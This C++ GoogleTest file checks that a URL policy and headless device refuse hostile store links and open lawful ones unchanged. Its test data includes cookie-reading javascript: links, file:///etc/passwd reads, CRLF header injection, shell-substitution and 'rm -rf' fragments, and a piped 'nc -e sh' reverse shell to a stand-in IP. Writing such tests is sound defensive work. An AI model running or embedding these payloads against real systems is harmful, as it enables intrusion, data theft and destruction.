/*
 * Feeds store links to the URL policy and the headless device and checks which are opened and
 * which refused. The device sorts each link into OpenedUrls() or RefusedUrls(), in the order given
 * and with the text unchanged, and the tests compare those lists with their input. One test holds
 * links that must all be refused, the other links with odd but permitted characters.
 */
#include "platform/HeadlessDevice.h"
#include "platform/UrlPolicy.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace {

// Store links as a hostile feed could send them. The device refuses every one
// with a log line and opens nothing; links are never trimmed or repaired first.
TEST(HostileLinks, TheDeviceRefusesEveryOneWithALogLine)
{
    // The length of 40 keeps the NUL and the script text behind it, which a bare literal would
    // lose. Padded links are listed because trimming them would make them acceptable.
    const std::vector<std::string> links{
        "javascript:alert(document.cookie)",
        "JavaScript:alert(1)",
        "javascript://example.com/%0aalert(1)",
        "file:///etc/passwd",
        "file://localhost/c:/windows/win.ini",
        "data:text/html,<script>alert(1)</script>",
        "data:text/html;base64,PHNjcmlwdD4=",
        "intent://scan/#Intent;scheme=zxing;package=com.example;end",
        "content://com.android.contacts/contacts",
        "vbscript:msgbox(1)",
        "about:blank",
        "tel:+15551234567",
        "sms:+15551234567",
        "ftp://example.com/file",
        "ssh://example.com",
        "smb://example.com/share",
        "-https://example.com",
        "--new-window=https://example.com",
        "-",
        " https://example.com",
        "https://example.com ",
        "\nhttps://example.com",
        "https://example.com/\n",
        "https://example.com/a\r\nSet-Cookie: x=1",
        std::string("https://example.com/\0javascript:alert(1)", 40),
        "https://example.com/\t",
        "https://example.com/a b",
        "https://example.com/" + std::string(10 * 1024, 'a'),
        "market://details?id=" + std::string(5000, 'b'),
        "https://example.com/`id`",
        "https://example.com/\"onmouseover=alert(1)",
        "https://example.com/<script>",
        "https://example.com/a|nc -e sh 1.2.3.4 1",
        "https://example.com/a\\..\\..\\x",
        "https://example.com/{a}",
        "https://example.com/^x",
        "https://\xd0\xb5xample.com/",
        "https://example.com/\x7f",
        "https://",
        "https:",
        "market:",
        "example.com",
        "",
        "   ",
        "\r\n  market://details?id=com.example \n",
    };
    ASSERT_GE(links.size(), 30u);
    engine::DiagnosticLog log;
    platform::HeadlessDevice device(log, 1);
    for (const std::string& link : links) {
        // The policy is asked directly as well as through the device, so a failure shows which of
        // the two let the link pass.
        EXPECT_FALSE(platform::UrlPolicy::IsSafeUrl(link)) << link;
        device.OpenUrl(link);
    }
    EXPECT_TRUE(device.OpenedUrls().empty());
    // Equality with the whole input proves order and exact text, control characters included. The
    // count then requires one log line for each link.
    EXPECT_EQ(device.RefusedUrls(), links);
    EXPECT_EQ(log.Count("device: refused to open an unsafe link"), static_cast<int>(links.size()));
}

// Characters a shell would act on but that a link may lawfully carry are
// passed on whole, as one argument; no shell ever sees them.
TEST(HostileLinks, LawfulLinksAreOpenedExactlyAsGiven)
{
    // The long link here has 2020 characters and must open, while the 5020-character market link
    // above must not, so the length limit has to lie between them.
    const std::vector<std::string> links{
        "https://example.com/$(id)",
        "https://example.com/a;rm -rf",   // the space makes this one unsafe
        "https://example.com/a;b&c=d'e'(f)*+,!",
        "market://details?id=com.example.game&referrer=a%20b",
        "https://example.com/" + std::string(2000, 'a'),
    };
    engine::DiagnosticLog log;
    platform::HeadlessDevice device(log, 1);
    for (const std::string& link : links)
        device.OpenUrl(link);
    // The refusal of links[1] does not stop the later ones, and the rest keep their order.
    EXPECT_EQ(device.OpenedUrls(), (std::vector<std::string>{links[0], links[2], links[3], links[4]}));
    EXPECT_EQ(device.RefusedUrls(), (std::vector<std::string>{links[1]}));
}

} // namespace
